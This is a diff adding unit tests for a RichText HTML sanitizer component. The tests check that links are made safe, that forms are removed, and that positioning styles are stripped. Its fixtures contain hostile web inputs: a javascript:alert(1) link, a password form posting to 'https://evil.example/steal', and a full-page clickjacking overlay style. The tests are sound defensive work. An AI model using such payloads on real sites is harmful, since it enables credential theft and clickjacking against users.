@@ -51,6 +51,72 @@ describe('RichText', () => {
     })
   })
 
+  it.each([
+    [
+      'an SVG link',
+      '<svg><a href="https://evil.example/x"><text>去</text></a></svg>',
+      'https://evil.example/x',
+    ],
+    [
+      'an old SVG link',
+      '<svg><a xlink:href="https://evil.example/y"><text>去</text></a></svg>',
+      'https://evil.example/y',
+    ],
+    [
+      'an image-map area',
+      '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.example/z"></map>',
+      'https://evil.example/z',
+    ],
+  ])('%s opens only in a new tab that cannot reach back', (_, content, href) => {
+    const link = mount(RichText, { props: { content } }).element.querySelector('a, area')!
+    expect(link.getAttribute('href')).toBe(href)
+    expect(link.getAttribute('target')).toBe('_blank')
+    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
+    expect(link.getAttributeNS('http://www.w3.org/1999/xlink', 'href')).toBeNull()
+  })
+
+  it.each([
+    '<a href="/somewhere/else">x</a>',
+    '<a href="//evil.example/">x</a>',
+    '<a href="mailto:a@example.cn">x</a>',
+    '<a href="/pages/not/a_page">x</a>',
+    '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>',
+  ])('%s goes nowhere', (content) => {
+    const link = mount(RichText, { props: { content } }).element.querySelector('a')!
+    expect([...link.attributes].map((a) => a.name)).toEqual([])
+  })
+
+  it('opens a link to an app page in the app', () => {
+    const view = mount(RichText, {
+      props: { content: '<a href="/pages/index/index">首页</a><p data-app-route="/pages/my/index">我的</p>' },
+    })
+    expect(view.get('a').attributes()).toEqual({
+      href: '#/pages/index/index',
+      'data-app-route': '/pages/index/index',
+    })
+    // A marker the server wrote itself is not taken for ours.
+    expect(view.get('p').attributes('data-app-route')).toBeUndefined()
+  })
+
+  it('removes forms with their fields and keeps their text', () => {
+    const html =
+      '<form action="https://evil.example/steal" method="post"><label>密码</label>' +
+      '<input name="pwd"><select><option>1</option></select><textarea>t</textarea>' +
+      '<button formaction="https://evil.example/">提交</button></form>'
+    const root = mount(RichText, { props: { content: html } }).element
+    expect(root.querySelector('form, input, select, option, textarea, button')).toBeNull()
+    expect(root.textContent).toContain('密码')
+  })
+
+  it('drops positioning and stacking from kept styles', () => {
+    const content =
+      '<a href="https://evil.example/" style="position:fixed;inset:0;top:0;left:0;z-index:99999;transform:scale(40);color:red">x</a>' +
+      '<span style="position:absolute">y</span>'
+    const root = mount(RichText, { props: { content } }).element
+    expect(root.querySelector('a')!.getAttribute('style')).toBe('color: red;')
+    expect(root.querySelector('span')!.hasAttribute('style')).toBe(false)
+  })
+
   it.each([null, undefined, ''])('shows nothing for %j', (content) => {
     expect(mount(RichText, { props: { content } }).element.innerHTML).toBe('')
   })
